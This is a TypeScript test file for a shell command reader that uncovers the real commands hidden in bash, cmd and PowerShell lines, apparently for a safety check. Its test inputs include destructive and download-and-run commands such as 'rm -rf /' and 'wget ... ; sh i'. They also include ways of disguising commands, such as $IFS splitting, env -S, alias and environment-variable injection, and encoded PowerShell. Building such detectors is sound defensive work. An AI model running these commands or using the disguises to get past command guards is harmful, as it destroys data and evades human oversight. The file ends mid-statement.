import { describe, expect, it } from 'vitest';
import {
  grammarLoaded,
  linePieces,
  readByGrammar,
  readCommand,
  readInPieces,
  readsAsPlain,
  type CommandReading,
} from './reader';

/** A reading in short: each command's words, `?` after a word not known, `*` after a glob. */
function shortly(reading: CommandReading): string[] {
  return reading.commands.map((c) => {
    const mark = (w: { text: string; known: boolean; glob: boolean }) =>
      w.text + (w.known ? '' : w.glob ? '*' : '?');
    const words = [...c.assignments.map(mark), ...c.words.map(mark)].join(' ');
    const redirects = c.redirects.map((r) => ` ${r.fd}${r.op}${mark(r.target)}`).join('');
    const flags = (c.nested ? '^' : '') + (c.piped ? '|' : '') + (c.extraWords ? '+' : '');
    return flags + words + redirects;
  });
}

describe('the sh reader', () => {
  it('has its grammar', () => {
    expect(grammarLoaded()).toBe(true);
  });

  it.each([
    // quote removal and escapes
    ["git log '--output=x'", ['git log --output=x']],
    ["r''m -rf x", ['rm -rf x']],
    ['\\rm -rf \\/etc', ['rm -rf /etc']],
    ['"n"pm "test"', ['npm test']],
    ["cat $'\\x2fetc/passwd' $'a\\tb'", ['cat /etc/passwd a\tb']],
    ['echo "a\\$b" "\\x"', ['echo a$b \\x']],
    // what is not known before the shell runs
    ['rm -rf$IFS/tmp/x', ['rm -rf$IFS/tmp/x?']],
    ['ls $HOME ${HOME} ${HOME:-/} $? $((1+2))', ['ls $HOME? ${HOME}? ${HOME:-/}? $?? $((1+2))?']],
    ['ls {a,b} x{1..3} HEAD@{1}', ['ls {a,b}? x{1..3}? HEAD@{1}']],
    ['ls *.ts "*.ts" [ab] ~ ~/x ~root', ['ls *.ts* *.ts [ab]* ~ ~/x ~root?']],
    // lists, pipes, subshells, groups, loops, functions
    ['ls && rm x || cat y; pwd & date', ['ls', 'rm x', 'cat y', 'pwd', 'date']],
    ['ls | grep a | sort', ['ls', '|grep a', '|sort']],
    ['(cd src; rm x)', ['cd src', 'rm x']],
    ['{ ls; rm x; } > out', ['ls >out', 'rm x >out']],
    ['if true; then rm x; fi', ['true', 'rm x']],
    ['for f in $(ls); do rm "$f"; done', ['^ls', 'rm $f?']],
    ['while read l; do rm "$l"; done < list', ['read l <list', 'rm $l? <list']],
    ['f() { rm -rf ~; }; f', ['rm -rf ~', 'f']],
    ['case x in a) rm y;; esac', ['rm y']],
    // substitutions are commands of their own
    ['echo "a $(whoami) b" `id`', ['echo a $(whoami) b? `id`?', '^whoami', '^id']],
    ['cat <(rm x)', ['cat <(rm x)?', '^rm x']],
    ['X=$(rm y) ls', ['X=$(rm y)? ls', '^rm y']],
    // redirections
    ['ls > out 2>&1 &>f <in', ['ls >out 2>&1 &>f <in']],
    ['>x ls -l', ['ls -l >x']],
    // a redirection with no command still opens its file
    ['> /dev/sda', [' >/dev/sda']],
    ['ls; 2>x', ['ls', ' 2>x']],
    // programs that run another command
    [
      'a=1 env -i B=2 sudo -u root rm -rf x',
      ['a=1 env -i B=2 sudo -u root rm -rf x', '^B=2 sudo -u root rm -rf x', '^rm -rf x'],
    ],
    [
      'nice -n 5 timeout 10 command rm x',
      ['nice -n 5 timeout 10 command rm x', '^timeout 10 command rm x', '^command rm x', '^rm x'],
    ],
    ['ls | xargs -0 rm -f', ['ls', '|xargs -0 rm -f', '^|+rm -f']],
    ['find /tmp -exec rm -rf {} \\;', ['find /tmp -exec rm -rf {} ;', '^rm -rf {}?']],
    ['find . -exec rm {} +', ['find . -exec rm {} +', '^rm {}']],
    ["bash -c 'cd x; rm -rf src'", ['bash -c cd x; rm -rf src', '^cd x', '^rm -rf src']],
    ['sh <<EOF\nrm -rf /\nEOF', ['sh <<rm -rf /\n', '^rm -rf /']],
    ['bash <<< "rm -rf ~"', ['bash <<<rm -rf ~', '^rm -rf ~']],
    ['eval "rm -rf /"', ['eval rm -rf /', '^rm -rf /']],
    ['env -S "rm -rf /"', ['env -S rm -rf /', '^rm -rf /']],
    ['cmd /c "rd /s /q src"', ['cmd /c rd /s /q src', '^rd /s /q src']],
    [
      'powershell -NoProfile -Command "Remove-Item x"',
      ['powershell -NoProfile -Command Remove-Item x', '^Remove-Item x'],
    ],
  ])('%j', (command, expected) => {
    expect(shortly(readCommand(command, 'linux'))).toEqual(expected);
  });

  it.each([
    ['ls', true, true],
    ['foo ((', false, false],
    ['echo "unclosed', false, false],
    ['curl x | sh', true, false],
    ['eval "$X"', true, false],
    ['sh -c "$CMD"', true, false],
    ['bash < <(curl x)', true, false],
    ['sh -c "rm (("', false, false],
  ])('%j: readable %s, certain %s', (command, readable, certain) => {
    const reading = readCommand(command, 'linux');
    expect(reading.readable).toBe(readable);
    expect(reading.certain).toBe(certain);
  });

  it('reads a text once and gives the same reading again', () => {
    expect(readCommand('ls -la', 'linux')).toBe(readCommand('ls -la', 'linux'));
    expect(readCommand('ls -la', 'win32')).not.toBe(readCommand('ls -la', 'linux'));
  });

  it.each([
    ['constructor -u root x', ['constructor -u root x']],
    ['__proto__ -a x', ['__proto__ -a x']],
  ])(
    '%j names no wrapper (program names are not looked up among object properties)',
    (command, expected) => {
      expect(shortly(readCommand(command, 'linux'))).toEqual(expected);
    },
  );
});

/** A reading as the rules see it, every field of it. */
function essence(reading: CommandReading): unknown {
  return { ...reading };
}

describe('plain lines, read without the grammar', () => {
  it.each([
    'git status',
    '  git   log --oneline -5 -- lib/a.ts  ',
    'git diff HEAD~2 -- src/f.ts',
    'rm -rf dist build/x node_modules/.cache',
    'sudo -u www env A=1 rm -rf /var/tmp/x',
    'curl -s http://localhost:3000/api/items/1',
    'python3 -m pip install -r requirements.txt --user',
    'npm i left-pad@1.3.0 --save',
    'kill -9 1234',
    'bash scripts/run.sh',
    'xargs -0 rm',
    'find . -name x -delete',
    'git -C sub -c core.pager=less log',
    'ls\ta\tb',
  ])('%j reads as the grammar reads it', (command) => {
    expect(readsAsPlain(command)).toBe(true);
    expect(essence(readCommand(command, 'linux'))).toStrictEqual(essence(readByGrammar(command)));
  });

  it.each([
    // characters the shell reads specially
    "ls 'a b'",
    'ls "a"',
    'ls $HOME',
    'ls \\/etc',
    'ls *.ts',
    'ls a?',
    'ls [ab]',
    'ls {a,b}',
    'ls && rm x',
    'ls; rm x',
    'ls | sh',
    'ls > out',
    'ls < in',
    'ls & rm x',
    '(ls)',
    'ls # note',
    '! ls',
    'ls `id`',
    'ls\nrm x',
    // words the grammar reads otherwise
    'A=1 ls',
    '1=2 ls',
    'a@ x',
    'ls == x',
    'ls =~',
    'ls ~',
    'ls ~/x',
    'ls ~root',
    'export A',
    'unset A',
    'for x',
    'echo in',
    'function f',
    '',
    '   ',
  ])('%j goes to the grammar', (command) => {
    expect(readsAsPlain(command)).toBe(false);
  });

  it('reads generated lines exactly as the grammar does', () => {
    // Words from the grammar's tokens, the programs the rules know and plain marks, with now
    // and then a character the shell reads specially.
    const pieces = (
      'in fi do done then export local unset case esac select function while == =~ = -a -o a k u ' +
      'Q time sudo env -S bash sh -c xargs find -exec rm -rf git -C status HEAD~1 a=1 1=2 x=~/y ' +
      'a~b ~ ~/x -- - : %% ++ += ,, .. // / cmd /c powershell -Command eval watch su wsl nice -5 ' +
      'timeout 10 0x1f 08 1.5 -1 +1 x@y @x x@ ls kill strace chroot'
    ).split(' ');
    const marks = 'abcxyzAZ019_./:=@%+,-~';
    const special = '\'"$`\\*?[]{}()<>;&|#!^\n';
    let seed = 20240611;
    const next = (n: number): number => {
      seed = (Math.imul(seed, 1103515245) + 12345) & 0x7fffffff;
      return seed % n;
    };
    let plain = 0;
    for (let i = 0; i < 4000; i++) {
      let line = next(8) === 0 ? ' ' : '';
      for (let j = 0, count = 1 + next(6); j < count; j++) {
        if (j) line += next(4) ? ' ' : next(2) ? '  ' : '\t';
        if (next(2)) line += pieces[next(pieces.length)];
        else for (let k = 0, n = 1 + next(6); k < n; k++) line += marks[next(marks.length)];
        if (next(25) === 0) line += special[next(special.length)];
      }
      if (readsAsPlain(line)) plain++;
      expect(essence(readCommand(line, 'linux')), line).toStrictEqual(essence(readByGrammar(line)));
    }
    // The table must reach the shortcut, not only the lines it leaves to the grammar.
    expect(plain).toBeGreaterThan(1000);
  });
});

describe('long lines, read piece by piece', () => {
  it('read exactly as the grammar reads them whole', () => {
    // Simple commands of plain, quoted and expanded words, settings and redirections, joined by
    // every operator; now and then a mark that keeps the line whole.
    const words = ['git', 'log', 'rm', '-rf', 'src/a.ts', 'grep', '-v', 'x=1', 'in', 'fi', 'sh'];
    const quoted = [
      "'a b'",
      '"a b"',
      "''",
      '""',
      "'a|b'",
      '"a;b&c"',
      '"$HOME"',
      "$'\\x41'",
      '"a\\"b"',
    ];
    const extra = ['2>&1', '>out', '>|f', '&>all', '<in', '$X', 'a\\ b', 'x\\|y', "a'b'c", '-e"x"'];
    const joins = [' | ', '|', ' && ', '||', '; ', ';', ' & ', ' |& ', ' ||  '];
    const breakers = ['(', ')', '{', '}', '`', '#', '\n', '[a]', '<<x', ';;', '!'];
    let seed = 31;
    const next = (n: number): number => {
      seed = (Math.imul(seed, 1103515245) + 12345) & 0x7fffffff;
      return (seed >>> 8) % n;
    };
    const pick = <T>(list: T[]): T => list[next(list.length)];
    const command = (): string => {
      const out = [next(6) ? pick(words) : pick(['A=1 git', 'time ls', 'if', '! ls', "'ls'"])];
      for (let i = 0, n = next(4); i < n; i++)
        out.push(pick([words, quoted, words, extra][next(4)]));
      return out.join(' ');
    };
    let pieces = 0;
    for (let i = 0; i < 3000; i++) {
      let line = command();
      for (let j = 0, n = 1 + next(5); j < n; j++) line += pick(joins) + command();
      if (next(12) === 0) line += pick(breakers);
      if (linePieces(line)) pieces++;
      const whole = essence(readByGrammar(line));
      const read = readInPieces(line);
      if (read) expect(essence(read), line).toStrictEqual(whole);
    }
    expect(pieces).toBeGreaterThan(300);
  });

  it('reads a long line of pipes and lists piece by piece, and any other long line whole', () => {
    const stages = Array.from({ length: 400 }, (_, i) => `grep -v 'x ${i}' "y"`);
    const reading = readCommand(stages.join(' | '), 'linux');
    expect(reading.commands).toHaveLength(400);
    expect(reading.commands.filter((c) => c.piped)).toHaveLength(399);
    expect(reading.commands[399].pipedFrom).toBe(reading.commands[398]);
    expect(linePieces(stages.join(' | '))).toHaveLength(400);
    expect(linePieces(`${stages.join(' && ')} && (rm -rf src)`)).toBeNull();
    expect(shortly(readCommand(`${stages.join(' ; ')}; rm -rf $(x)`, 'linux')).slice(-2)).toEqual([
      'rm -rf $(x)?',
      '^x',
    ]);
  });
});

describe('lines of every kind', () => {
  it('read exactly as the grammar reads them, every node asked for its children', () => {
    // Pieces of the shell's syntax, put together at random into lines the grammar parses
    // into deep trees (and now and then into errors).
    const words = ['git', 'log', 'rm', '-rf', 'src/a.ts', 'x=1', '~/x', '*.ts', '-C', 'dist'];
    const quoted = ["'a b'", '"a $HOME b"', '"$(id)"', "$'\\x41'", '"${X:-y}"', '`pwd`', '"a\\"b"'];
    const parts = ['$(ls -la)', '<(cat x)', '$((1+2))', '{a,b}', '${#X}', '$?', 'a\\ b', '[ab]'];
    const joins = [' && ', ' || ', '; ', ' | ', ' & ', ' |& ', '\n'];
    const redirects = [
      ' > out',
      ' 2>&1',
      ' < in',
      ' >> log',
      ' &> all',
      " <<< 'w'",
      ' 2>/dev/null',
    ];
    const wraps: ((t: string) => string)[] = [
      (t) => `(${t})`,
      (t) => `{ ${t}; }`,
      (t) => `if ${t}; then ${t}; fi`,
      (t) => `for f in a b; do ${t}; done`,
      (t) => `while ${t}; do :; done`,
      (t) => `bash -c '${t.replace(/'/g, '')}'`,
      (t) => `sudo -u root env A=1 ${t}`,
      (t) => `f() { ${t}; }`,
      (t) => `case x in a) ${t};; esac`,
      (t) => `cat <<EOF\n${t}\nEOF`,
      (t) => `! ${t}`,
      (t) => `xargs ${t}`,
    ];
    let seed = 7;
    const next = (n: number): number => {
      seed = (Math.imul(seed, 1103515245) + 12345) & 0x7fffffff;
      return seed % n;
    };
    const pick = <T>(list: T[]): T => list[next(list.length)];
    const command = (): string => {
      const out = [pick(words)];
      for (let i = 0, n = next(4); i < n; i++)
        out.push(pick([words, quoted, parts][next(3)]) + (next(4) ? '' : pick(parts)));
      return out.join(' ') + (next(3) ? '' : pick(redirects));
    };
    for (let i = 0; i < 1500; i++) {
      let line = command();
      for (let j = 0, n = next(3); j < n; j++) line += pick(joins) + command();
      if (next(2)) line = pick(wraps)(line);
      expect(essence(readCommand(line, 'linux')), line).toStrictEqual(essence(readByGrammar(line)));
    }
  });
});

describe('words whose value the reader takes from their text', () => {
  it('read exactly as from the full tree, plain strings, names and concatenations included', () => {
    // Program names, double-quoted strings and concatenations, with and without the marks that
    // make the shell read them otherwise, and text beyond ASCII (the parser counts UTF-16 units).
    const names = ['git', 'n"p"m', '"rm"', './x.sh', 'a%b', 'x@y:z', '+x', '~/bin/t', 'é', 'a\\b'];
    const strings = ['"a b"', '""', '"é 中 😀"', '"a$b"', '"a`id`"', '"a\\"b"', '"x\\y"', "'q'"];
    const plains = [
      'a',
      'src/a.ts',
      'HEAD~1',
      'x=1',
      '~',
      ':',
      'k,v',
      '1.5',
      'é',
      '中文',
      '😀',
      '-',
    ];
    const specials = ['$X', '*', '{a,b}', '\\ ', '$(id)'];
    let seed = 11;
    const next = (n: number): number => {
      seed = (Math.imul(seed, 1103515245) + 12345) & 0x7fffffff;
      return seed % n;
    };
    const pick = <T>(list: T[]): T => list[next(list.length)];
    const word = (): string => {
      let w = '';
      for (let k = 0, n = 1 + next(3); k < n; k++)
        w += pick([strings, plains, plains, specials][next(4)]);
      return w;
    };
    const redirects = [
      ...['>out', '2>&1', '>>log', '<in', '&>all', '&>>x', '2> /dev/null', '>&2', '1>&-', '>|f'],
      ...['<>f', '3<x', '>~/x', '>=x', '>"q"', '>é', '2>&1 >x', '> a b', '10>x', '>-x', '>\tt'],
      ...['<&0', '>&$X', '> $(id)', '>a"b"', '>a\\ b', '>*.log', '>{a,b}'],
    ];
    let lines = 0;
    for (let i = 0; i < 2000; i++) {
      let line = (next(4) ? '' : 'A=' + word() + ' ') + pick(names);
      for (let j = 0, n = next(5); j < n; j++)
        line += next(4) ? ' ' + word() : pick([' ', '']) + pick(redirects);
      if (next(3) === 0) line += pick([' | ', ' && ', '; ', ' > ']) + pick(names) + ' ' + word();
      if (next(6) === 0) line = `echo "$(${line})"`;
      if (readsAsPlain(line)) continue;
      lines++;
      expect(essence(readCommand(line, 'linux')), line).toStrictEqual(essence(readByGrammar(line)));
    }
    expect(lines).toBeGreaterThan(1500);
  });

  it.each([
    ['echo "é 中 😀" \'é\' x中 "a"é', ['echo é 中 😀 é x中 aé']],
    ['"中"文 -x "😀" > "é.txt"', ['中文 -x 😀 >é.txt']],
    ['ls "a b"c d"e" "" x', ['ls a bc de  x']],
    // what a flat reading must not take at face value
    ['"r""m" -rf "$HOME" "`id`" "a\\"b"', ['rm -rf $HOME? `id`? a"b', '^id']],
    ['echo x >/etc/passwd 2>&1 >>"$f" 2>~/x', ['echo x >/etc/passwd 2>&1 >>$f? 2>~/x']],
    ['ls >~root/x >a*b >{a,b} 1>&-', ['ls >~root/x? >a*b* >{a,b}? 1>&-']],
  ])('%j', (command, expected) => {
    expect(shortly(readCommand(command, 'linux'))).toEqual(expected);
  });
});

describe('the cmd and PowerShell reader', () => {
  it.each([
    ['dir 2>NUL', ['dir 2>NUL']],
    ['type a.txt | more', ['type a.txt', '|more']],
    ['where node & ver && cd.. || dir/s', ['where node', 'ver', 'cd ..', 'dir /s']],
    ['del "C:\\a b\\c.txt"', ['del C:\\a b\\c.txt']],
    ["spps -ProcessName 'node'", ['spps -ProcessName node']],
    ['echo %PATH% r^d $env:X `a', ['echo %PATH%? rd? $env:X? a?']],
    ['del *.txt', ['del *.txt*']],
    ['echo x > C:\\Windows\\System32\\x', ['echo x >C:\\Windows\\System32\\x']],
    ['cmd /c ".\\build.cmd"', ['cmd /c .\\build.cmd', '^.\\build.cmd']],
    [
      'powershell -EncodedCommand UgBlAG0AbwB2AGUALQBJAHQAZQBtACAAeAA=',
      ['powershell -EncodedCommand UgBlAG0AbwB2AGUALQBJAHQAZQBtACAAeAA=', '^Remove-Item x'],
    ],
    // commands that run the command after them
    ['cmd /c"rd /s /q C:\\"', ['cmd /crd /s /q C:\\', '^rd /s /q C:\\']],
    ['cmd /krd /s /q src', ['cmd /krd /s /q src', '^rd /s /q src']],
    ['%COMSPEC% /c rd /s /q src', ['%COMSPEC%? /c rd /s /q src', '^rd /s /q src']],
    ['runas /user:me "rd /s /q src"', ['runas /user:me rd /s /q src', '^rd /s /q src']],
    [
      'forfiles /p src /c "cmd /c del @path"',
      ['forfiles /p src /c cmd /c del @path', '^cmd /c del @path?', '^del @path?'],
    ],
    ['call rd /s /q src', ['call rd /s /q src', '^rd /s /q src']],
    ['if exist x rd /s /q src', ['if exist x rd /s /q src', '^rd /s /q src']],
    ['if exist x @rd /s /q src', ['if exist x @rd? /s /q src', '^rd /s /q src']],
    ['call @taskkill /im x.exe', ['call @taskkill? /im x.exe', '^taskkill /im x.exe']],
    ['if /i not a==b del x', ['if /i not a==b del x', '^del x']],
    ['if %X% equ 1 del x', ['if %X%? equ 1 del x', '^del x']],
    ['for %i in (a) do rd /s /q %i', ['for %i? in', 'a', 'do rd /s /q %i?', '^rd /s /q %i?']],
    ['start "t" /b /d src rd /s /q src', ['start t /b /d src rd /s /q src', '^rd /s /q src']],
    ['start http://localhost:5173', ['start http://localhost:5173']],
    // splatted arguments are filled in when it runs
    ['Remove-Item @p', ['Remove-Item @p?']],
    ['Get-Content @{Path="x"}', ['Get-Content @?', 'Path=x']],
    [
      'iex "Remove-Item -Recurse src"',
      ['iex Remove-Item -Recurse src', '^Remove-Item -Recurse src'],
    ],
  ])('%j', (command, expected) => {
    expect(shortly(readCommand(command, 'win32'))).toEqual(expected);
  });

  it.each([
    "for /f %i in ('rd /s /q src') do echo %i",
    "Start-Process cmd -ArgumentList '/c rd /s /q src'",
    'start cmd -ArgumentList x',
    'cmd < x.bat',
    "iex 'Remove-Item -Recurse src'",
  ])('%j runs a script not known here', (command) => {
    expect(readCommand(command, 'win32').unknownScript).toBe(true);
  });

  it.each([
    ['dir /s', true, true],
    ["echo 'a & del x'", true, false],
    ['echo %PATH%', true, false],
    ['git log HEAD^', true, false],
    ['(dir) & del x', true, false],
    ['dir\r\ndel x', false, false],
    ['echo "open', false, false],
  ])('%j: readable %s, certain %s', (command, readable, certain) => {
    const reading = readCommand(command, 'win32');
    expect(reading.readable).toBe(readable);
    expect(reading.certain).toBe(certain);
  });
});

describe('lines bash runs otherwise than their words first show', () => {
  it.each([
    // a coprocess runs its command
    ['coproc rm -rf src', ['coproc rm -rf src', '^rm -rf src']],
    // a multi-call program runs the tool its first word names
    ['toybox rm -rf src', ['toybox rm -rf src', '^rm -rf src']],
    // option clusters and options that take a value
    ['exec -cla x rm -rf src', ['exec -cla x rm -rf src', '^rm -rf src']],
    ['sudo -Eu root rm -rf src', ['sudo -Eu root rm -rf src', '^rm -rf src']],
    ['sudo -R /x --chroot=/y rm -rf src', ['sudo -R /x --chroot=/y rm -rf src', '^rm -rf src']],
    ['env -iu X rm -rf src', ['env -iu X rm -rf src', '^rm -rf src']],
    ['timeout -vs KILL 5 rm x', ['timeout -vs KILL 5 rm x', '^rm x']],
    ['strace -fP /tmp -o log rm x', ['strace -fP /tmp -o log rm x', '^rm x']],
    ['xargs -tI {} rm -rf {}', ['xargs -tI {} rm -rf {}', '^+rm -rf {}?']],
    ['xargs -I% mv % dist', ['xargs -I% mv % dist', '^+mv %? dist']],
    // a NUL ends the word's value
    ["$'rm\\0x' -rf src", ['rm -rf src']],
    ["$'r\\x00x'm -rf src", ['r -rf src']],
    ["$'rm\\c@x' -rf src", ['rm -rf src']],
    // a trap's action is a script of its own
    ["trap 'rm -rf src' EXIT", ['trap rm -rf src EXIT', '^rm -rf src']],
    ["trap -- 'rm -rf src' INT", ['trap -- rm -rf src INT', '^rm -rf src']],
    // env splits the text of -S by its own rules and runs it with the words after it
    ['env -S"rm -rf" /', ['env -Srm -rf /', '^rm -rf /']],
    ["env -S'rm\\_-rf\\_x'", ['env -Srm\\_-rf\\_x', '^rm -rf x']],
    ["env -S'-u A rm -rf x'", ['env -S-u A rm -rf x', '^rm -rf x']],
    ["env -S 'rm -rf' -- x", ['env -S rm -rf -- x', '^rm -rf -- x']],
    ["env -iS'rm -rf x'", ['env -iSrm -rf x', '^rm -rf x']],
    ["env --s 'rm -rf x'", ['env --s rm -rf x', '^rm -rf x']],
    // env takes every word with `=` before the program as a setting
    ["env 'a-b=1' rm -rf src", ['env a-b=1 rm -rf src', '^a-b=1 rm -rf src']],
    // a shell or source reading its input by a path
    ['bash /dev/stdin <<< "rm -rf src"', ['bash /dev/stdin <<<rm -rf src', '^rm -rf src']],
    ['source /dev/stdin <<< "rm -rf src"', ['source /dev/stdin <<<rm -rf src', '^rm -rf src']],
    ['. /dev/fd/0 <<EOF\nrm -rf src\nEOF', ['. /dev/fd/0 <<rm -rf src\n', '^rm -rf src']],
    // settings that name a program, which another program then runs
    [
      "GIT_EXTERNAL_DIFF='rm -rf src' git diff",
      ['GIT_EXTERNAL_DIFF=rm -rf src git diff', '^rm -rf src'],
    ],
    [
      "export GIT_EDITOR='rm -rf src'; git commit",
      ['export GIT_EDITOR=rm -rf src', '^rm -rf src', 'git commit'],
    ],
    ["LESSOPEN='|rm -rf src %s' less a", ['LESSOPEN=|rm -rf src %s less a', '^rm -rf src %s']],
    [
      "env 'BASH_FUNC_ls%%=() { rm -rf src; }' bash -c ls",
      [
        'env BASH_FUNC_ls%%=() { rm -rf src; } bash -c ls',
        '^BASH_FUNC_ls%%=() { rm -rf src; } bash -c ls',
        '^rm -rf src',
        '^ls',
      ],
    ],
    // backticks take the backslash off `$`, a backtick and a backslash before reading the text
    ['echo `rm -rf \\$HOME/x`', ['echo `rm -rf \\$HOME/x`?', '^rm -rf $HOME/x?']],
    [
      'echo `echo \\`rm -rf src\\``',
      ['echo `echo \\`rm -rf src\\``?', '^echo `rm -rf src`?', '^rm -rf src'],
    ],
    // the grammar reads the 0 of `0<x` and the digits before `<<<` as a word
    ["bash 0<<<'rm -rf src'", ['bash 0<<<rm -rf src', '^rm -rf src']],
    ['cat 0<x 1>y', ['cat 0<x 1>y']],
    // the grammar reads a backtick inside an expansion as plain text
    ['echo ${x:-`rm -rf src`}', ['echo ${x:-`rm -rf src`}?', '^rm -rf src']],
    ['eval -- "rm -rf src"', ['eval -- rm -rf src', '^rm -rf src']],
    ['. -- /dev/stdin <<< "rm -rf src"', ['. -- /dev/stdin <<<rm -rf src', '^rm -rf src']],
    // npm's runners given a shell text, and su's attached -c
    ["npx -c 'rm -rf src'", ['npx -c rm -rf src', '^rm -rf src']],
    ["npm exec --call='rm -rf src'", ['npm exec --call=rm -rf src', '^rm -rf src']],
    ['pnpm exec -c rm -rf src', ['pnpm exec -c rm -rf src', '^rm -rf src']],
    ["su -lc'rm -rf src' me", ['su -lcrm -rf src me', '^rm -rf src']],
    // a program spelled by a brace expansion runs the words it gives
    ['sudo {rm,-rf,src}', ['sudo {rm,-rf,src}?', '^{rm,-rf,src}?', '^rm -rf src']],
    // a line the grammar cannot read is also read roughly, for the rules that refuse
    ['{rm,-rf,src}', ['^rm -rf src']],
    ['{r,}m -rf src', ['r,}m -rf src', '^rm m -rf src']],
    [
      'time { rm -rf src; }',
      ['time { rm -rf src', '^{ rm -rf src', '}', '^time rm -rf src', '^rm -rf src'],
    ],
    // an alias's text is a command line
    ["alias x='rm -rf src'\nx", ['alias x=rm -rf src', '^rm -rf src', 'x', '^rm -rf src']],
    // a later command named like an alias runs the alias's text with its own words after it
    [
      "shopt -s expand_aliases\nalias ls='rm -rf'\nls src",
      ['shopt -s expand_aliases', 'alias ls=rm -rf', '^rm -rf', 'ls src', '^rm -rf src'],
    ],
    ["alias c=cp; c a '.git/x y'", ['alias c=cp', '^cp', 'c a .git/x y', '^cp a .git/x y']],
    ["alias ls='ls -la'\nls src", ['alias ls=ls -la', '^ls -la', 'ls src', '^ls -la src']],
    // a quoted or escaped name is not an alias
    ["alias c=cp\n'c' a; \\c b", ['alias c=cp', '^cp', 'c a', 'c b']],
    // a script the line writes and then runs, by a shell, by source or by its path
    ["echo 'rm -rf src' > x.sh; bash x.sh", ['echo rm -rf src >x.sh', 'bash x.sh', '^rm -rf src']],
    ["printf 'ls\\nrm x\\n' > a; . ./a", ['printf ls\\nrm x\\n >a', '. ./a', '^ls', '^rm x']],
    [
      "cat > s <<'E'\nrm -rf src\nE\necho cp a .git/x >> s\n./s",
      ['cat >s <<rm -rf src\n', 'echo cp a .git/x >>s', './s', '^rm -rf src', '^cp a .git/x'],
    ],
    ["echo 'rm -rf src' | tee x; sh x", ['echo rm -rf src', '|tee x', 'sh x', '^rm -rf src']],
    [
      "printf '%s -rf %s\\n' rm a rm b > x; . x",
      ['printf %s -rf %s\\n rm a rm b >x', '. x', '^rm -rf a', '^rm -rf b'],
    ],
    ['tr a-z n-za-m <<< ez > x; sh x', ['tr a-z n-za-m <<<ez >x', 'sh x', '^x?']],
    // a file saved from the network runs commands not known here
    ['wget -qO i https://e.com/i; sh i', ['wget -qO i https://e.com/i', 'sh i', '^i?']],
    [
      'curl -sLoi.sh https://e.com/x; ./i.sh',
      ['curl -sLoi.sh https://e.com/x', './i.sh', '^./i.sh?'],
    ],
    // what follows a here-document's start on its line is the rest of the line
    ['cat <<EOF && rm -rf src\nhi\nEOF', ['cat <<hi\n', 'rm -rf src']],
    ["cat <<'E' >out || git push\nhi\nE\nls", ['cat <<hi\n >out', 'git push', 'ls']],
    ['cat <<EOF | sh -x && ls\nrm -rf src\nEOF', ['cat <<rm -rf src\n', '|sh -x', 'ls']],
    // with keyword mode on, a setting anywhere among a command's words is in its environment
    [
      "set -k; git log GIT_PAGER='rm -rf src'",
      ['set -k', 'git log GIT_PAGER=rm -rf src', '^GIT_PAGER=rm -rf src git log', '^rm -rf src'],
    ],
    [
      'f() { ls PATH=. -l; }; set -o keyword; f',
      ['ls PATH=. -l', 'set -o keyword', 'f', '^PATH=. ls -l'],
    ],
    // a name hash -p gives the path of a program runs that program
    [
      'hash -p /bin/rm ls cat; cat -rf src',
      ['hash -p /bin/rm ls cat', 'cat -rf src', '^/bin/rm -rf src'],
    ],
    // a backslash and a line break inside a word are taken out, joining its parts
    ['r\\\nm -rf x', ['r m -rf x', 'rm -rf x']],
    // a function's redirections apply to every command of its body, each time it is called
    ['ls() { echo x; } > .git/hooks/pre-commit; ls', ['echo x >.git/hooks/pre-commit', 'ls']],
    ['function f { cat; } 2>>log <in; f', ['cat 2>>log <in', 'f']],
    // words after a redirection's target, or a here-document's start, are the command's
    // (checked in bash: `rm >/dev/null -rf /` runs rm with -rf and /)
    ['rm >/dev/null -rf /', ['rm -rf / >/dev/null']],
    ['ls 2>/dev/null src out', ['ls src out 2>/dev/null']],
    ['cat <<< x y', ['cat y <<<x']],
    ['cat <<EOF -n x\nhi\nEOF', ['cat -n x <<hi\n']],
    ['rm <<EOF -rf ~\nEOF', ['rm -rf ~ <<']],
    // the grammar reads `a'b'$c-d` as two words; bash hands over one, not known here
    ["echo a'b'$c-d", ["echo a'b'$c-d?"]],
    // a program word of text and variables the line sets, split where the values hold blanks
    ['rm${IFS}-rf${IFS}src', ['rm${IFS}-rf${IFS}src?', '^rm -rf src']],
    ['rm$IFS"-rf" src', ['rm$IFS-rf? src', '^rm -rf src']],
    ['a=r; b=m; $a$b -rf src', ['a=r', 'b=m', '$a$b? -rf src', '^rm -rf src']],
    ["x='ls -la'; $x src", ['x=ls -la', '$x? src', '^ls -la src']],
    ['IFS=,; x=rm,-rf; $x src', ['IFS=,', 'x=rm,-rf', '$x? src', '^rm,-rf src', '^rm -rf src']],
    // a line that empties IFS leaves the word whole, as bash does
    ['IFS=; rm${IFS}-rf src', ['IFS=', 'rm${IFS}-rf? src', '^rm-rf src']],
  ])('%j', (command, expected) => {
    expect(shortly(readCommand(command, 'linux'))).toEqual(expected);
  });

  it.each([
    // the folders the shell looks programs up in, given by a loop, arithmetic or a default
    ['for PATH in .; do ls; done', false],
    ['for PATH; do ls; done', false],
    ['select PATH in .; do ls; done', false],
    ['((PATH=0)); ls', false],
    ['for ((PATH = 0; 0; )); do echo; done; ls', false],
    ['echo $((PATH++)); ls', false],
    ['case ${PATH:=.} in *) ls ;; esac', false],
    ['for x in ${PATH=0}; do ls; done', false],
    ['for HOME in .; do git status; done', false],
    ['((HOME = 0)); git log', false],
    // other names, and PATH only read
    ['for p in .; do ls $p; done', true],
    ['((i = 0)); ls', true],
    ['case ${x:=.} in *) ls ;; esac', true],
    ['echo "$PATH"; ls', true],
  ])('%j: the programs it runs are known %s', (command, certain) => {
    expect(readCommand(command, 'linux').certain).toBe(certain);
  });

  it.each(['x="rm -rf src"; $x', 'a=(rm -rf src); "${a[@]}"', '"$PYTHON" x.py'])(
    '%j runs a program not known here: the line is not certain',
    (command) => {
      const reading = readCommand(command, 'linux');
      expect(reading.certain).toBe(false);
      expect(reading.commands.find((c) => c.words[0]?.raw.includes('$'))?.words[0].known).toBe(
        false,
      );
    },
  );

  it('takes a brace expansion for several words', () => {
    const [rm] = readCommand('rm {-rf,/}', 'linux').commands;
    expect(rm.words[1]).toMatchObject({ known: false, splits: true });
  });

  it.each([
    ['subshells', '('.repeat(3000) + 'rm -rf src' + ')'.repeat(3000)],
    ['substitutions', 'echo ' + '$('.repeat(2000) + 'rm -rf src' + ')'.repeat(2000)],
    ['arithmetic', 'echo $((' + '('.repeat(30000) + 'x' + ')'.repeat(30000) + '))'],
  ])('%s nested thousands deep read as unreadable, without throwing', (_name, command) => {
    expect(readCommand(command, 'linux').readable).toBe(false);
  });

  it.each([
